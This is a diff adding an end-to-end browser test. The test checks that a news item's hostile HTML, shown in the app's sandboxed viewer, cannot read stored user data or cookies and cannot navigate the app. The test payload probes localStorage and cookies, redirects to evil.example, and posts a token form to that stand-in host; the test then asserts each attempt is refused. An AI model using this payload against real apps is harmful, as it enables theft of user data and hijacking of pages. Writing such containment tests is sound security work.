@@ -188,3 +188,82 @@ test('an institution changed on the my tab shows on the home tab once it is refr
   await expect(homeRows(page)).toHaveCount(8);
   await snap(page, testInfo, 'refreshed');
 });
+
+test("a news item's hostile HTML cannot read the app's storage or navigate the app", async ({ page, request, server, cspViolations }, testInfo) => {
+  const hostile = `<p id="marker">恶意资讯</p><pre id="out"></pre>
+    <base href="https://evil.example/">
+    <meta http-equiv="refresh" content="3;url=https://evil.example/refresh">
+    <img id="broken" src="nothing-here.png" onerror="document.getElementById('onerror').textContent = (function () { try { top.location.href = 'https://evil.example/onerror'; return 'navigated'; } catch (e) { return 'refused'; } })()">
+    <p id="onerror"></p>
+    <a id="js" href="javascript:void(top.location.href='https://evil.example/js')">javascript 链接</a>
+    <form id="form" action="https://evil.example/form" method="post" target="_top"><input name="token" value="x"></form>
+    <script>
+      var out = {};
+      function probe(name, fn) { try { out[name] = String(fn()); } catch (e) { out[name] = 'refused'; } }
+      probe('storage', function () { return localStorage.getItem('CapacitorStorage._userDataKey'); });
+      probe('parentStorage', function () { return parent.localStorage.getItem('CapacitorStorage._userDataKey'); });
+      probe('topStorage', function () { return window.top.localStorage.length; });
+      probe('cookie', function () { return document.cookie; });
+      probe('parentDocument', function () { return parent.document.title; });
+      probe('topLocation', function () { return top.location.href; });
+      probe('topNavigate', function () { window.top.location = 'https://evil.example/top'; return 'asked'; });
+      probe('topReplace', function () { window.top.location.replace('https://evil.example/replace'); return 'asked'; });
+      probe('form', function () { document.getElementById('form').submit(); return 'asked'; });
+      document.getElementById('out').textContent = JSON.stringify(out);
+    </script>`;
+  let newsId = 0;
+  const { withDatabase } = await import('./account-helpers');
+  withDatabase(server, (db) => {
+    newsId = Number(
+      db
+        .prepare(`INSERT INTO news (institution_id, title, counsel_type, introduction, content, top, create_time, publish_time)
+                  VALUES (3, '恶意资讯', '1', '一条带脚本的资讯', ?, '1', '2099-01-01 00:00:00', '2099-01-01 00:00:00')`)
+        .run(hostile).lastInsertRowid,
+    );
+  });
+  const evil: string[] = [];
+  await page.route('https://evil.example/**', (r) => {
+    evil.push(`${r.request().frame() === page.mainFrame() ? 'app' : 'frame'} ${r.request().url()}`);
+    return r.fulfill({ contentType: 'text/html', body: '<p id="evil">evil</p>' });
+  });
+  try {
+    const account = await newAccount(request, server);
+    await chooseByApi(request, account, '3');
+    await startSignedIn(page, account);
+    const before = await page.evaluate(() => localStorage.getItem('CapacitorStorage._userDataKey'));
+    await homeRows(page).filter({ hasText: '恶意资讯' }).click();
+    await expect(viewer(page).locator('.app-bar__title')).toHaveText('恶意资讯');
+    const appUrl = page.url();
+    const frame = viewerFrame(page);
+    await expect(frame.locator('#out')).not.toBeEmpty();
+    const out = JSON.parse((await frame.locator('#out').textContent()) ?? '{}') as Record<string, string>;
+    expect(out).toMatchObject({
+      storage: 'refused', parentStorage: 'refused', topStorage: 'refused', cookie: 'refused', parentDocument: 'refused',
+      topLocation: 'refused', topNavigate: 'refused', topReplace: 'refused',
+    });
+    await expect(frame.locator('#onerror')).toHaveText(/refused|navigated/);
+    await frame.locator('#js').click();
+    await snap(page, testInfo, 'hostile');
+    // Past the refresh of the page's own frame.
+    await page.waitForTimeout(3500);
+
+    // The app stayed where it was, with its storage as it was, and still works.
+    expect(page.url()).toBe(appUrl);
+    expect(page.mainFrame().url()).toBe(appUrl);
+    expect(evil.filter((e) => e.startsWith('app '))).toEqual([]);
+    expect(await page.evaluate(() => localStorage.getItem('CapacitorStorage._userDataKey'))).toBe(before);
+    await expect(topPage(page)).toHaveAttribute('data-route', 'H5WebViewPage');
+    // Back steps out of whatever the frame reached by itself, then closes the viewer.
+    for (let i = 0; i < 3 && (await topPage(page).getAttribute('data-route')) === 'H5WebViewPage'; i++) {
+      await viewer(page).locator('.app-bar__back').click();
+      await page.waitForTimeout(300);
+    }
+    await expect(topPage(page)).toHaveAttribute('data-route', 'homePage');
+    await expect(homeRows(page).first()).toBeVisible();
+    // What the document's policy refused on the way (its <base>) was expected here.
+    expect(cspViolations.every((v) => /base-uri|evil\.example/.test(v)), cspViolations.join('\n')).toBe(true);
+    cspViolations.length = 0;
+  } finally {
+    withDatabase(server, (db) => db.prepare('DELETE FROM news WHERE id = ?').run(newsId));
+  }
+});
